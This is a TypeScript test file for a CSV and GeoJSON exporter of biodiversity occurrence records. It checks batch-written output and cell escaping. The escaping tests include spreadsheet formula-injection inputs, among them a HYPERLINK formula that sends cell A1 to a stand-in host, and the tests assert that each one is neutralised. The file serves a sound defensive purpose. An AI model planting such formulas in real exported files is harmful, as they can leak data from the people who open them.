import { describe, expect, it } from 'vitest';
import { OCCURRENCE_COLUMNS, type Occurrence } from './occurrences.js';
import { CSV_HEADER, csvLines, GEOJSON_END, GEOJSON_START, geoJsonFeatures } from './tables.js';

const blank = Object.fromEntries(OCCURRENCE_COLUMNS.map(([column]) => [column, ''])) as Occurrence;

const ROWS: Occurrence[] = [
  {
    ...blank,
    occurrenceID: 'urn:pincera:record:1',
    basisOfRecord: 'HumanObservation',
    decimalLatitude: '50.3',
    decimalLongitude: '-4.1',
    occurrenceRemarks: 'Under a stone,\tby the "old" pier.\rLow tide.',
    recordedBy: 'Ann Shore',
    locality: 'Wembury',
  },
  {
    ...blank,
    occurrenceID: 'urn:pincera:record:2',
    decimalLatitude: '43.29',
    decimalLongitude: '5.36',
    recordedBy: 'Zoë, “Crab” Ó',
    individualCount: '3',
  },
];

// The files as the export wrote them whole, in one string, before it wrote them a batch at a time
// (the GeoJSON's numeric properties since as numbers).
const CSV =
  'occurrenceID,basisOfRecord,eventDate,decimalLatitude,decimalLongitude,geodeticDatum,coordinateUncertaintyInMeters,countryCode,scientificName,taxonRank,kingdom,phylum,class,order,family,individualCount,identificationVerificationStatus,identifiedBy,dateIdentified,recordedBy,locality,occurrenceRemarks,associatedMedia,license\r\n' +
  'urn:pincera:record:1,HumanObservation,,50.3,-4.1,,,,,,,,,,,,,,,Ann Shore,Wembury,"Under a stone,\tby the ""old"" pier.\rLow tide.",,\r\n' +
  'urn:pincera:record:2,,,43.29,5.36,,,,,,,,,,,3,,,,"Zoë, “Crab” Ó",,,,\r\n';

const GEOJSON =
  '{"type":"FeatureCollection","features":[{"type":"Feature","id":"urn:pincera:record:1","geometry":{"type":"Point","coordinates":[-4.1,50.3]},"properties":{"occurrenceID":"urn:pincera:record:1","basisOfRecord":"HumanObservation","eventDate":"","decimalLatitude":50.3,"decimalLongitude":-4.1,"geodeticDatum":"","coordinateUncertaintyInMeters":null,"countryCode":"","scientificName":"","taxonRank":"","kingdom":"","phylum":"","class":"","order":"","family":"","individualCount":null,"identificationVerificationStatus":"","identifiedBy":"","dateIdentified":"","recordedBy":"Ann Shore","locality":"Wembury","occurrenceRemarks":"Under a stone,\\tby the \\"old\\" pier.\\rLow tide.","associatedMedia":"","license":""}},' +
  '{"type":"Feature","id":"urn:pincera:record:2","geometry":{"type":"Point","coordinates":[5.36,43.29]},"properties":{"occurrenceID":"urn:pincera:record:2","basisOfRecord":"","eventDate":"","decimalLatitude":43.29,"decimalLongitude":5.36,"geodeticDatum":"","coordinateUncertaintyInMeters":null,"countryCode":"","scientificName":"","taxonRank":"","kingdom":"","phylum":"","class":"","order":"","family":"","individualCount":3,"identificationVerificationStatus":"","identifiedBy":"","dateIdentified":"","recordedBy":"Zoë, “Crab” Ó","locality":"","occurrenceRemarks":"","associatedMedia":"","license":""}}]}';

/** The rows cut into batches of these sizes, as the export reads them. */
const batches = (sizes: number[]) => {
  let from = 0;
  return sizes.map((size) => ROWS.slice(from, (from += size)));
};

describe('the tables written a batch at a time', () => {
  it.each([[[2]], [[1, 1]], [[0, 2, 0]], [[1, 0, 1]]])(
    'are byte for byte the file written whole, in batches of %j',
    (sizes) => {
      const parts = batches(sizes);
      const csv = CSV_HEADER + parts.map(csvLines).join('');
      const features = parts.map(geoJsonFeatures());

      expect(csv).toBe(CSV);
      expect(GEOJSON_START + features.join('') + GEOJSON_END).toBe(GEOJSON);
      expect(JSON.parse(GEOJSON).features).toHaveLength(2);
    },
  );

  it('are an empty table and an empty collection without rows', () => {
    expect(CSV_HEADER + csvLines([])).toBe(CSV.split('\r\n')[0] + '\r\n');
    expect(GEOJSON_START + geoJsonFeatures()([]) + GEOJSON_END).toBe(
      '{"type":"FeatureCollection","features":[]}',
    );
  });
});

describe('a cell of the CSV', () => {
  const at = OCCURRENCE_COLUMNS.findIndex(([column]) => column === 'locality');
  const after = OCCURRENCE_COLUMNS.length - at - 1;
  // The locality's cell: the line's fields after those before it, less those after it.
  const cell = (value: string) =>
    csvLines([{ ...blank, locality: value }])
      .slice(0, -2)
      .split(',')
      .slice(at, -after)
      .join(',');

  it.each([
    ['=1+2', "'=1+2"],
    ['+1+2', "'+1+2"],
    ['-1+2', "'-1+2"],
    ['@SUM(1,2)', '"\'@SUM(1,2)"'],
    ['=HYPERLINK("http://x.test/?"&A1', '"\'=HYPERLINK(""http://x.test/?""&A1"'],
    ['\t=1+2', "'\t=1+2"],
    ['\r=1+2', '"\'\r=1+2"'],
    ['-4.08', '-4.08'],
    ['+3', '+3'],
    ['3', '3'],
    ['a=1', 'a=1'],
    ['', ''],
  ])('%j is written %j, which no spreadsheet runs', (value, written) => {
    expect(cell(value)).toBe(written);
  });
});
